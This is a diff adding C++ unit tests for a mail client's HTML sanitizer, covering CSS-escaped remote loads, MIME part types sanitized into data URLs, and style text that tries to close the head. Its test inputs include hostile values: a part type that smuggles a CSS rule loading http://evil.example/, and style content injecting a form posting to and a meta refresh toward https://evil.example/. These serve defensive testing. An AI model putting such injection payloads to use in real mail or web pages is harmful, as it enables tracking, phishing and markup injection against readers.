@@ -1,7 +1,12 @@
 #include <gtest/gtest.h>
 
+#include <set>
 #include <string>
+#include <vector>
 
+#include "base/strings.h"
+#include "mime/html_sanitize.h"
+#include "mime/html_tree.h"
 #include "mime/html_viewer.h"
 
 namespace ostrel::mime {
@@ -73,6 +78,14 @@ TEST(PrepareHTML, RemoteContentAndTrackers) {
       {"<style>@import 'https://x/a.css';</style>", false, true, true, "@import"},
       {"<img srcset=\"a.png 1x, https://x/b.png 2x\" alt=\"s\">", false, true, true, "srcset"},
       {"<table background=\"https://x/t.png\"><tr><td>c</td></tr></table>", false, true, true, "https://x/t.png"},
+      // CSS escapes and spellings the browser reads as remote loads.
+      {"<style>p{background:\\75rl(https://x/a.png)}</style>", false, true, true, "\\75rl("},
+      {"<div style=\"background:u\\72l(//x/b.png)\">x</div>", false, true, true, "u\\72l("},
+      {"<style>p{background:url(\"\\68ttp://x/c.png\")}</style>", false, true, true, "\\68ttp"},
+      {"<style>@\\69mport 'https://x/a.css';</style>", false, true, true, "@\\69mport"},
+      {"<style>@import\"https://x/a.css\";</style>", false, true, true, "@import"},
+      {"<style>@import/* x */'//x/a.css';</style>", false, true, true, "@import"},
+      {"<style>@import 'a.css';p{background:url(\\63id:x)}</style>", false, false, true, "\\63id"},
   };
   for (const Case& c : cases) {
     PreparedPage p = PrepareHTML(c.html, {}, false, false, c.block);
@@ -80,6 +93,99 @@ TEST(PrepareHTML, RemoteContentAndTrackers) {
     EXPECT_EQ(has(p.Page, c.marker), c.kept) << c.html;
     EXPECT_TRUE(has(p.Page, "default-src &#39;none&#39;; img-src data:;")) << c.html;
   }
+}
+
+TEST(PrepareHTML, PartTypesInDataURLs) {
+  struct Case {
+    const char* type;
+    const char* want;
+  } cases[] = {
+      {"image/png", "data:image/png;base64,"},
+      {"image/svg+xml", "data:image/svg+xml;base64,"},
+      {"", "data:application/octet-stream;base64,"},
+      {"image", "data:application/octet-stream;base64,"},
+      {"image/", "data:application/octet-stream;base64,"},
+      {"/png", "data:application/octet-stream;base64,"},
+      {"image/png x", "data:application/octet-stream;base64,"},
+      {"image/p\xc3\xa9", "data:application/octet-stream;base64,"},
+      {"image/x\")}*{background:url(http://evil.example/)}", "data:application/octet-stream;base64,"},
+  };
+  for (const Case& c : cases) {
+    auto map = cidMap({inlinePart("a", c.type, "ab")});
+    EXPECT_EQ(map["a"], std::string(c.want) + "YWI=") << c.type;
+  }
+  // A type that would close the address and write a rule of its own.
+  PreparedPage p = PrepareHTML("<style>p{background:url(cid:a)}</style><p>texto</p>",
+                               {inlinePart("a", "image/x\")}*{background:url(http://evil.example/)}p{x:(", "ab")},
+                               false, false, false);
+  EXPECT_TRUE(has(p.Page, "p{background:url(\"data:application/octet-stream;base64,YWI=\")}")) << p.Page;
+  EXPECT_FALSE(has(p.Page, "evil.example")) << p.Page;
+  EXPECT_TRUE(has(p.Page, "texto"));
+}
+
+// A mail's CSS that holds "</head>" or "<body" cannot end its style element
+// where a later step places markup, nor turn what follows into live markup.
+TEST(PrepareHTML, StyleTextCannotCloseTheHead) {
+  const std::string hostile =
+      "/*</head><body>*/<form action=\"https://evil.example/\"><input name=\"p\"></form>"
+      "<svg><a href=\"x\">s</a></svg><meta http-equiv=\"refresh\" content=\"0;url=https://evil.example/\">";
+  const std::string mail =
+      "<head><style>p{color:red}" + hostile + "</style><style>/*</HEAD ><BODY*/</style></head><body><p>texto</p>";
+  std::set<std::string> allowed(viewerPolicy().elements.begin(), viewerPolicy().elements.end());
+  allowed.insert({"html", "head", "meta"});
+  auto onlyAllowed = [&](const std::string& page) {
+    Document doc = parseHTML(page);
+    std::vector<std::string> bad;
+    walkElements(doc.Root(), [&](Node* el) {
+      if (!allowed.count(el->tag) || (el->Is("meta") && el->Attr("http-equiv") && *el->Attr("http-equiv") != "Content-Security-Policy"))
+        bad.push_back(el->tag);
+    });
+    return bad;
+  };
+  PageAdditions add{"html{zoom:1.25}", "<header id=\"ostrel-print\"><h1>Asunto &lt;b&gt;</h1>"};
+  PreparedPage p = PrepareHTML(mail, {}, false, false, false, add);
+  EXPECT_EQ(onlyAllowed(p.Page), std::vector<std::string>{}) << p.Page;
+
+  Document doc = parseHTML(p.Page);
+  Node* head = findElement(doc.Root(), "head");
+  Node* body = findElement(doc.Root(), "body");
+  ASSERT_TRUE(head && body);
+  // The additions: the reader's rules last in the head, the header first in
+  // the body, closed before the mail's content.
+  ASSERT_TRUE(head->last && head->last->Is("style"));
+  EXPECT_EQ(textContent(head->last), "html{zoom:1.25}");
+  ASSERT_TRUE(body->first && body->first->Is("header"));
+  EXPECT_EQ(textContent(body->first), "Asunto <b>");
+  ASSERT_TRUE(body->first->next && body->first->next->Is("p"));
+  EXPECT_EQ(textContent(body), "Asunto <b>texto");
+  // The mail's style is still one element holding all of its text.
+  int withText = 0;
+  walkElements(doc.Root(), [&](Node* el) {
+    if (el->Is("style") && has(textContent(el), "p{color:red}")) {
+      ++withText;
+      EXPECT_TRUE(has(textContent(el), "evil.example"));
+    }
+  });
+  EXPECT_EQ(withText, 1);
+
+  // A step that still places text at the first "</head>" and after the first
+  // "<body" finds the page's own: they are the only ones in any letter case.
+  std::string page = PrepareHTML(mail, {}, false, false, false).Page;
+  auto count = [](const std::string& text, std::string_view what) {
+    std::string lower = base::ToLowerASCII(text);
+    int n = 0;
+    for (size_t at = lower.find(what); at != std::string::npos; at = lower.find(what, at + 1)) ++n;
+    return n;
+  };
+  EXPECT_EQ(count(page, "</head"), 1) << page;
+  EXPECT_EQ(count(page, "<body"), 1) << page;
+  size_t end = page.find("</head>");
+  ASSERT_NE(end, std::string::npos);
+  page.insert(end, "<style>html{zoom:2}</style>");
+  size_t open = page.find('>', page.find("<body"));
+  ASSERT_NE(open, std::string::npos);
+  page.insert(open + 1, "<header>h</header>");
+  EXPECT_EQ(onlyAllowed(page), std::vector<std::string>{}) << page;
 }
 
 TEST(PrepareHTML, ColourSchemeQueriesPickLight) {
